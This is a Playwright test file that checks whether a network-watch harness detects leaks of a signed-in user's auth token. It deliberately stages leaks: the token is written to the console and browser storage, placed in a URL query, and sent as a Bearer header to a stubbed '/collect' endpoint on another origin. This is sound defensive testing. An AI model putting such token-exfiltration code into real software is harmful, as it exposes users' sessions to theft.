import { SANDBOX, allowedHosts, expect, signIn, test, uniquePhone, watchNetwork } from './harness';

// Every browser test runs under the network watch (harness.ts); this one shows that the watch
// sees a real token and reports each kind of leak, in a context of its own.
test('the network watch learns the signed-in token and reports every leak of it', async ({ browser, baseURL }) => {
  const context = await browser.newContext({ baseURL });
  const watch = watchNetwork(context, await allowedHosts(baseURL!));
  const page = await context.newPage();
  const phone = uniquePhone();
  await signIn(page, phone);
  await page.waitForURL('**/name');

  // The app alone breaks no rule, and the token the platform issued is the one it keeps.
  expect(await watch.problems()).toEqual([]);
  const stored = await page.evaluate(() => window.localStorage.getItem('tavimo.token'));
  expect(stored).toBeTruthy();
  expect([...watch.tokens]).toEqual([stored]);

  // Now the page misbehaves in every way the watch knows.
  const elsewhere = new URL(baseURL!);
  elsewhere.hostname = 'localhost';
  await context.route(`${elsewhere.origin}/**`, (route) =>
    route.fulfill({ status: 204, headers: { 'access-control-allow-origin': '*', 'access-control-allow-headers': 'authorization' } }),
  );
  await page.evaluate(
    async ({ token, other, api }) => {
      console.log(`session ${token}`);
      window.sessionStorage.setItem('copy', token);
      window.localStorage.setItem('debug', token);
      await fetch(`${other}/collect`, { headers: { Authorization: `Bearer ${token}` } }).catch(() => undefined);
      await fetch(`${api}/api/v1/config?t=${token}`).catch(() => undefined);
    },
    { token: stored!, other: elsewhere.origin, api: SANDBOX },
  );
  const problems = (await watch.problems()).join('\n');
  expect(problems).toContain(`request to a host that is not the app's, the API's or the tiles': GET ${elsewhere.origin}/collect`);
  expect(problems).toContain(`Authorization header sent to ${elsewhere.origin}: GET /collect`);
  expect(problems).toContain('was written to the console');
  expect(problems).toContain('was put in an address');
  expect(problems).toContain('the token is in local storage under debug');
  expect(problems).toContain('the token is in session storage');
  // The report never repeats the token itself.
  expect(problems).not.toContain(stored!);
  await context.close();
});
